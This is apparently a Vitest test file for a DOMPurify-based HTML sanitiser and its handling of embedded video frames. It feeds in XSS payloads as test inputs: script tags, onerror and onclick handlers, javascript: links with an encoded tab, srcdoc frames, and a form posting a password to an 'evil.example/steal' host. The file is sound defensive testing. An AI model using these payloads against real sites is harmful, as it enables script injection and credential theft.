// @vitest-environment jsdom
// jsdom, not happy-dom: DOMPurify reads node names through Node.prototype, which happy-dom leaves empty.
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'
import { videoHosts } from './videoFrames'

/**
 * Sanitises without a base and lets the browser's parser build the result in a detached element,
 * so the tests query real elements instead of matching text. With no base, relative addresses stay
 * as written.
 */
function parse(html: string): HTMLElement {
  const host = document.createElement('div')
  host.innerHTML = sanitizeHtml(html)
  return host
}

describe('sanitizeHtml', () => {
  it.each([
    ['a script element', '<p>Hi</p><script>window.hacked = 1</script>', 'script'],
    ['a script inside an svg', '<svg><script>alert(1)</script></svg>', 'script'],
    ['an iframe', '<iframe src="https://evil.example"></iframe>', 'iframe'],
  ])('removes %s', (_name, html, selector) => {
    const host = parse(html)
    expect(host.querySelector(selector)).toBeNull()
    // Only the first row's input contains this word: it proves that the script's text went with
    // its element instead of being left behind as visible text.
    expect(host.innerHTML).not.toContain('hacked')
  })

  it.each([
    ['onerror on a picture', '<img src="x.png" onerror="alert(1)">', 'img'],
    ['onclick on a link', '<a href="https://example.com" onclick="alert(1)">x</a>', 'a'],
    ['onload on a body-level div', '<div onload="alert(1)" onmouseover="alert(2)">x</div>', 'div'],
  ])('removes event handlers: %s', (_name, html, selector) => {
    const element = parse(html).querySelector(selector)
    // The element itself has to survive. A sanitiser that dropped it whole would also leave no
    // handlers, and the next check would say nothing about attributes.
    expect(element).not.toBeNull()
    const names = Array.from(element!.attributes).map((attribute) => attribute.name)
    expect(names.filter((name) => name.startsWith('on'))).toEqual([])
  })

  // The encoded row hides a tab inside the scheme: the HTML parser decodes `&#x09;`, and URL
  // parsing ignores tabs, so the address would still run as javascript:.
  it.each([
    ['javascript:', '<a href="javascript:alert(1)">x</a>'],
    ['JavaScript: with spaces and case', '<a href=" JaVaScRiPt:alert(1)">x</a>'],
    ['an encoded javascript:', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
    ['vbscript:', '<a href="vbscript:msgbox(1)">x</a>'],
  ])('drops an unsafe link address: %s', (_name, html) => {
    const link = parse(html).querySelector('a')
    // Accepts a link without `href` as well as a link removed altogether. Matching on `script:`
    // covers the javascript: and vbscript: rows with one pattern.
    expect(link?.getAttribute('href') ?? '').not.toMatch(/script:/i)
  })

  it('keeps ordinary markup, pictures and working links', () => {
    const host = parse(
      '<h2 class="title">About <em>us</em></h2><p>Open <strong>daily</strong></p>' +
        '<ul><li>One</li><li>Two</li></ul><img src="https://example.com/p.jpg" alt="Shop">' +
        '<a href="https://example.com/contact">Contact</a> <a href="mailto:hi@example.com">Mail</a> <a href="#map">Map</a>',
    )
    expect(host.querySelector('h2.title em')?.textContent).toBe('us')
    expect(host.querySelector('p strong')?.textContent).toBe('daily')
    expect(host.querySelectorAll('li')).toHaveLength(2)
    expect(host.querySelector('img')?.getAttribute('src')).toBe('https://example.com/p.jpg')
    const links = Array.from(host.querySelectorAll('a'))
    // No base was given, so the hook writes each address back unchanged, including the mailto:
    // one.
    expect(links.map((a) => a.getAttribute('href'))).toEqual(['https://example.com/contact', 'mailto:hi@example.com', '#map'])
    // Links to other sites open beside the app and get no handle on it.
    expect(links[0].getAttribute('target')).toBe('_blank')
    expect(links[0].getAttribute('rel')).toBe('noopener noreferrer')
    // An address starting with "#" is skipped when the hook sets `target`, which leaves the
    // in-page link for the viewer to handle.
    expect(links[2].hasAttribute('target')).toBe(false)
  })

  // Anything but non-empty text returns before DOMPurify is reached. A `{ rendered }` record is
  // not unwrapped here, so a caller has to pass its text.
  it.each([
    ['undefined', undefined],
    ['a number', 42],
    ['an object', { rendered: '<p>x</p>' }],
    ['empty text', ''],
  ])('answers "" for %s', (_name, value) => {
    expect(sanitizeHtml(value)).toBe('')
  })

  // These elements are refused through `FORBID_TAGS`, in addition to what DOMPurify strips by
  // itself. Each could restyle the app, send input elsewhere or change where addresses lead.
  it.each([
    ['a style element', '<style>ion-tab-bar{display:none!important}</style><p>x</p>', 'style'],
    ['a form', '<form action="https://evil.example/steal"><input name="password"></form>', 'form'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>', 'link'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>x</p>', 'meta'],
    ['a base element', '<base href="https://evil.example/"><p>x</p>', 'base'],
  ])('drops %s', (_name, html, selector) => {
    const host = parse(html)
    expect(host.querySelector(selector)).toBeNull()
    // Matters for the style row: its rule must not remain as text after the element is dropped.
    expect(host.innerHTML).not.toContain('display:none')
  })

  // The hook reads `position` from the parsed style, where `!important` is not part of the value,
  // and its pattern ignores case. Only that property is removed, so the colour has to remain.
  it.each([
    ['position: fixed', 'position: fixed; inset: 0; color: red'],
    ['sticky, in capitals, important', 'POSITION: Sticky !important; color: red'],
  ])('removes %s from inline styles and keeps the rest', (_name, style) => {
    const div = parse(`<div style="${style}">x</div>`).querySelector('div')!
    expect(div.style.position).toBe('')
    expect(div.style.color).toBe('red')
  })

  it('resolves relative addresses against the site, keeps in-page anchors and opens other links outside', () => {
    const base = 'https://site.example/sub'
    const host = document.createElement('div')
    host.innerHTML = sanitizeHtml(
      '<a href="#faq">FAQ</a><a href="/contact/">Contact</a><a href="about">About</a>' +
        '<img src="/wp-content/uploads/a.jpg" srcset="/wp-content/uploads/a-300.jpg 300w, https://cdn.example/a-600.jpg 600w">',
      { base },
    )
    const links = Array.from(host.querySelectorAll('a'))
    expect(links.map((a) => a.getAttribute('href'))).toEqual(['#faq', 'https://site.example/contact/', 'https://site.example/sub/about'])
    // Relative links count as leaving the app: the hook resolves them first and then marks every
    // link whose address does not start with "#".
    expect(links.map((a) => a.getAttribute('target'))).toEqual([null, '_blank', '_blank'])
    const img = host.querySelector('img')!
    expect(img.getAttribute('src')).toBe('https://site.example/wp-content/uploads/a.jpg')
    // Each `srcset` candidate is resolved on its own and keeps its width descriptor; the one that
    // is already absolute comes through unchanged.
    expect(img.getAttribute('srcset')).toBe('https://site.example/wp-content/uploads/a-300.jpg 300w, https://cdn.example/a-600.jpg 600w')
  })
})

describe('frames in site HTML', () => {
  const hosts = videoHosts('')
  const render = (html: string, base = 'https://site.example') => {
    const host = document.createElement('div')
    host.innerHTML = sanitizeHtml(html, { base, videoHosts: hosts })
    return host
  }

  it('a video frame of a known host is kept in a sandbox, with nothing of its own but its address, size and title', () => {
    const host = render(
      '<figure class="wp-block-embed"><div class="wp-block-embed__wrapper"><iframe title="Fado at night" width="500" height="281" ' +
        'src="https://www.youtube.com/embed/abc?feature=oembed" frameborder="0" allow="autoplay; clipboard-write" ' +
        'onload="alert(1)" name="top" srcdoc="<script>alert(1)</script>" allowfullscreen></iframe></div></figure>',
    )
    const frame = host.querySelector('iframe')!
    expect(frame.getAttribute('src')).toBe('https://www.youtube.com/embed/abc?feature=oembed')
    expect(frame.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin allow-presentation allow-popups')
    expect(frame.getAttribute('title')).toBe('Fado at night')
    expect(frame.getAttribute('width')).toBe('500')
    for (const name of ['onload', 'name', 'srcdoc', 'frameborder']) expect(frame.hasAttribute(name)).toBe(false)
    expect(frame.getAttribute('allow')).not.toContain('autoplay')
  })

  it.each<[string, string, string | null]>([
    // [what, markup, the link's address or null for nothing left]
    ['another host becomes a link named by its title', '<iframe title="Our map" src="https://maps.example/embed?x=1"></iframe>', 'https://maps.example/embed?x=1'],
    ['a vimeo page that is not its player', '<iframe src="https://vimeo.com/1"></iframe>', 'https://vimeo.com/1'],
    ['a javascript: frame goes', '<iframe src="javascript:alert(1)"></iframe>', null],
    ['a srcdoc frame goes', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', null],
  ])('%s', (_name, html, linked) => {
    const host = render(html)
    expect(host.querySelector('iframe')).toBeNull()
    const link = host.querySelector('a')
    expect(link?.getAttribute('href') ?? null).toBe(linked)
    if (link) {
      expect(link.getAttribute('target')).toBe('_blank')
      expect(link.textContent).toBe(html.includes('title=') ? 'Our map' : linked)
    }
    expect(host.innerHTML).not.toContain('alert')
  })

  it('a table takes the keyboard focus, so a wide one can be scrolled sideways without a pointer', () => {
    expect(render('<table><tr><td>a</td></tr></table>').querySelector('table')?.getAttribute('tabindex')).toBe('0')
  })

  it('a protocol-relative or plain-http video address is shown over https; without hosts every frame is a link', () => {
    expect(render('<iframe src="//player.vimeo.com/video/7"></iframe>', 'http://site.example').querySelector('iframe')?.getAttribute('src')).toBe('https://player.vimeo.com/video/7')
    const plain = document.createElement('div')
    plain.innerHTML = sanitizeHtml('<iframe src="https://www.youtube.com/embed/abc"></iframe>')
    expect(plain.querySelector('iframe')).toBeNull()
    expect(plain.querySelector('a')?.getAttribute('href')).toBe('https://www.youtube.com/embed/abc')
  })
})
